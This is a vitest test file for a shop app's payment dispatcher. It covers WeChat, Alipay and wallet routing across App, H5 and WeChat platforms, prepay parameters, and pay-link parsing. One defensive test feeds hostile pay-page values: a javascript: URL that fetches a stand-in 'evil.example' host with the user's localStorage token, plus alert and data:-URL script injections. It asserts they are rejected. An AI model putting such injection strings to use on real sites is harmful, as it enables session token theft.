import { describe, expect, it } from 'vitest'
import type { PlatformName } from '@/platform'
import { createTestApp } from '@/testing/app'
import { useAppStore } from '@/tavimo/store/modules/app'
import { returnUrl, startPayment, wapPayPage, wapRedirectUrl, type PayEnd } from './index'

/**
 * Ends with a slash because returnUrl and wapRedirectUrl append "pages/..." straight after the
 * domain.
 */
const DOMAIN = 'https://shop.example.com/'
const ORDER = { id: 42, order_sn: 'SN20260101001', total_fee: '59.00' }
const WX_RECORD = { appid: 'wx1', partnerid: 'p1', prepayid: 'pp1', package: 'Sign=WXPay', noncestr: 'n', timestamp: '1', sign: 's' }
const WAP_TEXT = "<script>location.href='x'</script><a url='https://wx.tenpay.com/pay?prepay_id=1&amp;package=2'>go</a>"

/**
 * The default prepay answer carries pay_data as JSON text, the form wechatPay parses on the App
 * platform; passing `prepay` replaces the whole envelope, code included.
 */
async function setUp(options: { name?: PlatformName; storage?: Record<string, unknown>; prepay?: unknown } = {}) {
  const app = await createTestApp({ signedIn: true, storage: options.storage })
  ;(app.platform as { name: PlatformName }).name = options.name ?? 'App'
  // The dispatcher reads the shop domain from this store when it builds the return address, so it
  // must be set before a payment starts.
  useAppStore().initShop = { domain: DOMAIN }
  app.respond('money.prepay', options.prepay ?? { code: 1, msg: '', data: { pay_data: JSON.stringify(WX_RECORD) } })
  app.respond('order.detail', { code: 1, msg: '', data: { ...ORDER, status: 0, ext_arr: null } })
  // Starts on the cashier, so a payment that opens no result screen can be recognised by this path
  // still being current.
  await app.platform.router.relaunch('/pages/order/payment/method', { orderId: ORDER.id, orderType: 'goods' })
  await app.settle()
  return app
}

async function pay(app: Awaited<ReturnType<typeof setUp>>, method: string): Promise<PayEnd> {
  const end = await startPayment(method, ORDER, 'goods')
  await app.settle()
  return end
}

/**
 * Gives undefined on any other screen, so a test can expect an undefined payState to mean that no
 * result screen was opened.
 */
function resultQuery(app: Awaited<ReturnType<typeof setUp>>) {
  const current = app.platform.router.current
  return current?.path === '/pages/order/payment/result' ? current.query : undefined
}

describe('payment dispatcher: which routine runs for platform × method', () => {
  const encodedRedirect = wapRedirectUrl(DOMAIN, ORDER.id, 'wechat', 'goods')
  const cases: {
    name: PlatformName
    method: string
    payData: unknown
    end: PayEnd
    payment?: { provider: string; orderInfo: unknown }
    goTo?: string
    copied?: string
  }[] = [
    { name: 'App', method: 'wechat', payData: JSON.stringify(WX_RECORD), end: 'success', payment: { provider: 'wxpay', orderInfo: WX_RECORD } },
    {
      name: 'App',
      method: 'alipay',
      payData: 'app_id=1&biz_content=x&sign=abc',
      end: 'success',
      payment: { provider: 'alipay', orderInfo: 'app_id=1&biz_content=x&sign=abc' },
    },
    { name: 'App', method: 'wallet', payData: '', end: 'success' },
    { name: 'H5', method: 'wechat', payData: WAP_TEXT, end: 'left', goTo: `https://wx.tenpay.com/pay?prepay_id=1&package=2&redirect_url=${encodedRedirect}` },
    {
      name: 'H5',
      method: 'wechat',
      payData: { h5_url: 'https://wx.tenpay.com/h5?a=1' },
      end: 'left',
      goTo: `https://wx.tenpay.com/h5?a=1&redirect_url=${encodedRedirect}`,
    },
    { name: 'H5', method: 'alipay', payData: 'https://openapi.alipay.com/gateway.do?x=1', end: 'left', goTo: 'https://openapi.alipay.com/gateway.do?x=1' },
    { name: 'H5', method: 'wallet', payData: '', end: 'success' },
    { name: 'wxOfficialAccount', method: 'wechat', payData: WX_RECORD, end: 'success' },
    { name: 'wxOfficialAccount', method: 'alipay', payData: 'https://pay.link/1', end: 'left', copied: 'https://pay.link/1' },
    { name: 'wxOfficialAccount', method: 'wallet', payData: '', end: 'success' },
    { name: 'wxMiniProgram', method: 'wechat', payData: WX_RECORD, end: 'success', payment: { provider: 'wxpay', orderInfo: WX_RECORD } },
    { name: 'wxMiniProgram', method: 'alipay', payData: 'https://pay.link/2', end: 'left', copied: 'https://pay.link/2' },
    { name: 'wxMiniProgram', method: 'wallet', payData: '', end: 'success' },
  ]

  it.each(cases)('$name / $method', async (c) => {
    const app = await setUp({ name: c.name, prepay: { code: 1, msg: '', data: { pay_data: c.payData } } })
    const end = await pay(app, c.method)
    expect(end).toBe(c.end)
    expect(app.calls('money.prepay')).toHaveLength(1)
    // Without an expected payment the list must be empty, so a wallet or link case fails if it
    // also starts a platform payment.
    expect(app.payments).toEqual(c.payment ? [c.payment] : [])
    if (c.goTo) expect(app.opened).toContain(c.goTo)
    if (c.copied) {
      // No modal answer is queued here, so the copy relies on the test app confirming by default.
      expect(app.modals.at(-1)).toMatchObject({ title: '支付宝支付', content: '复制链接到外部浏览器', confirmText: '复制链接' })
      expect(app.clipboard.value).toBe(c.copied)
      expect(app.toasts.at(-1)?.message).toBe('已复制到剪切板')
    }
    if (c.end === 'success') {
      // The order id is passed as the number 42 and read back from the route's query as the text
      // "42".
      expect(resultQuery(app)).toEqual({ orderId: '42', type: c.method, payState: 'success', orderType: 'goods' })
    } else {
      expect(app.platform.router.current?.path).toBe('/pages/order/payment/method')
    }
  })

  it.each([
    { method: 'alipay', payData: 'javascript:fetch("//evil.example/"+localStorage.token)' },
    { method: 'alipay', payData: ' JavaScript:alert(1)' },
    { method: 'wechat', payData: { h5_url: 'javascript:alert(1)' } },
    { method: 'wechat', payData: "<a url='data:text/html,<script>alert(1)</script>'>go</a>" },
  ])('a $method pay page that is no web address is never opened', async ({ method, payData }) => {
    // H5 is the platform whose alipay and wechat routines open a page from pay_data, through
    // goToPayLink and wechatWapPay; both must reject the address before goTo.
    const app = await setUp({ name: 'H5', prepay: { code: 1, msg: '', data: { pay_data: payData } } })
    expect(await pay(app, method)).toBe('stopped')
    expect(app.opened).toEqual([])
    expect(app.toasts.at(-1)?.message).toBe('支付地址无效，请稍后重试')
  })

  it.each(['iospay', 'score', 'toString'])('an unknown method (%s) starts nothing', async (method) => {
    const app = await setUp()
    // "toString" is the telling case: each object inherits it, so a plain lookup in the dispatch
    // row would find a function. The own-property check makes it unsupported, and prepay is never
    // asked.
    expect(await pay(app, method)).toBe('unsupported')
    expect(app.calls('money.prepay')).toHaveLength(0)
    expect(app.payments).toHaveLength(0)
  })
})

describe('payment dispatcher: prepay', () => {
  it('sends the order, the method and the return address with "orderId=***"', async () => {
    const app = await setUp()
    await pay(app, 'wallet')
    expect(app.calls('money.prepay')[0].params).toEqual({
      order_sn: 'SN20260101001',
      payment: 'wallet',
      return_url: 'https://shop.example.com/pages/order/payment/result?orderId=***&type=wallet&payState=success&orderType=goods',
    })
    expect(app.loadingShown).toContain('支付中')
    expect(returnUrl(DOMAIN, 'alipay', 'recharge')).toBe(
      'https://shop.example.com/pages/order/payment/result?orderId=***&type=alipay&payState=success&orderType=recharge',
    )
  })

  it.each([
    { stored: undefined, sent: undefined },
    { stored: '', sent: undefined },
    { stored: 'oAbc123', sent: 'oAbc123' },
  ])('the stored openid $stored is sent as $sent', async ({ stored, sent }) => {
    const app = await setUp({ storage: stored === undefined ? {} : { openid: stored } })
    await pay(app, 'wechat')
    const params = app.calls('money.prepay')[0].params
    // Checks that the key itself is absent; an openid sent as undefined would still fail here.
    if (sent === undefined) expect(params).not.toHaveProperty('openid')
    else expect(params.openid).toBe(sent)
  })

  it('"no_openid" offers the binding and goes no further', async () => {
    const app = await setUp({ prepay: { code: 1, msg: '', data: 'no_openid' } })
    // Declines the binding prompt, so wechatAccount.bind is not run; the end is "stopped"
    // whichever way the member answers.
    app.modalAnswers.push(false)
    expect(await pay(app, 'wechat')).toBe('stopped')
    expect(app.modals[0]).toMatchObject({ title: '微信支付', content: '请先绑定微信再使用微信支付' })
    expect(app.payments).toHaveLength(0)
    expect(app.platform.router.current?.path).toBe('/pages/order/payment/method')
  })

  it('a refused prepay stops silently and leaves the cashier', async () => {
    const app = await setUp({ prepay: { code: 0, msg: '订单已过期', data: null } })
    expect(await pay(app, 'wallet')).toBe('stopped')
    expect(app.payments).toHaveLength(0)
    expect(app.platform.router.current?.path).toBe('/pages/order/payment/method')
    // Exactly one toast, the backend's own reason: the dispatcher adds no message to a refusal.
    expect(app.toasts.map((t) => t.message)).toEqual(['订单已过期'])
  })
})

describe('payment dispatcher: platform outcomes', () => {
  it.each([
    { outcome: { ok: false as const, errMsg: 'requestPayment:fail cancel' }, end: 'cancel', state: undefined },
    { outcome: { ok: false as const, errMsg: 'requestPayment:fail [paySdk]' }, end: 'fail', state: 'fail' },
    { outcome: { ok: true as const }, end: 'success', state: 'success' },
  ])('$outcome.errMsg → $end', async ({ outcome, end, state }) => {
    // Both methods hand their data to the same platformPay step, so they must map an outcome to
    // the same end. A fresh app for each keeps the queued outcome and the route apart.
    for (const method of ['wechat', 'alipay']) {
      const app = await setUp()
      app.paymentOutcomes.push(outcome)
      expect(await pay(app, method)).toBe(end)
      // For the cancelled outcome both sides are undefined, as the cashier stays. The "[paySdk]"
      // message shares the "requestPayment:fail" prefix but is not the exact cancel text, so it
      // counts as a failure.
      expect(resultQuery(app)?.payState).toBe(state)
    }
  })

  it('unreadable WeChat payment data opens the result screen as failed', async () => {
    const app = await setUp({ prepay: { code: 1, msg: '', data: { pay_data: '{not json' } } })
    expect(await pay(app, 'wechat')).toBe('fail')
    // JSON.parse throws on "{not json", and the routine goes to the result screen without calling
    // the platform's payment.
    expect(app.payments).toHaveLength(0)
    expect(resultQuery(app)?.payState).toBe('fail')
  })
})

describe('WeChat web payment address', () => {
  it.each([
    { payData: "x url='A&amp;B' y", page: 'A&B' },
    { payData: "url='https://a/b?x=1&amp;y=2&amp;z=3'>", page: 'https://a/b?x=1&y=2&z=3' },
    { payData: "first url='A' then url='B'", page: 'A' },
    { payData: "url=' spaced'", page: undefined },
    { payData: 'no address here', page: undefined },
    { payData: { h5_url: 'https://h5' }, page: 'https://h5' },
    { payData: { other: 1 }, page: undefined },
  ])('$payData → $page', ({ payData, page }) => {
    // In "url=' spaced'" a space follows the opening apostrophe, so the run of non-space
    // characters is empty and no page is found.
    expect(wapPayPage(payData)).toBe(page)
  })

  it('the redirect address carries no payState and is encoded whole', () => {
    // Plain encodeURIComponent suffices for comparison because this address has none of the
    // characters !'()*. Unlike returnUrl, it carries the real order id rather than "***".
    expect(wapRedirectUrl(DOMAIN, 42, 'wechat', 'goods')).toBe(
      encodeURIComponent('https://shop.example.com/pages/order/payment/result?orderId=42&type=wechat&orderType=goods'),
    )
    // This domain holds the characters encodeURIComponent leaves alone; "(" must come out as %28
    // and the apostrophe as %27.
    expect(wapRedirectUrl("https://a.b/(x)'/", 1, 'wechat', 'goods')).not.toMatch(/[()'!*]/)
  })
})
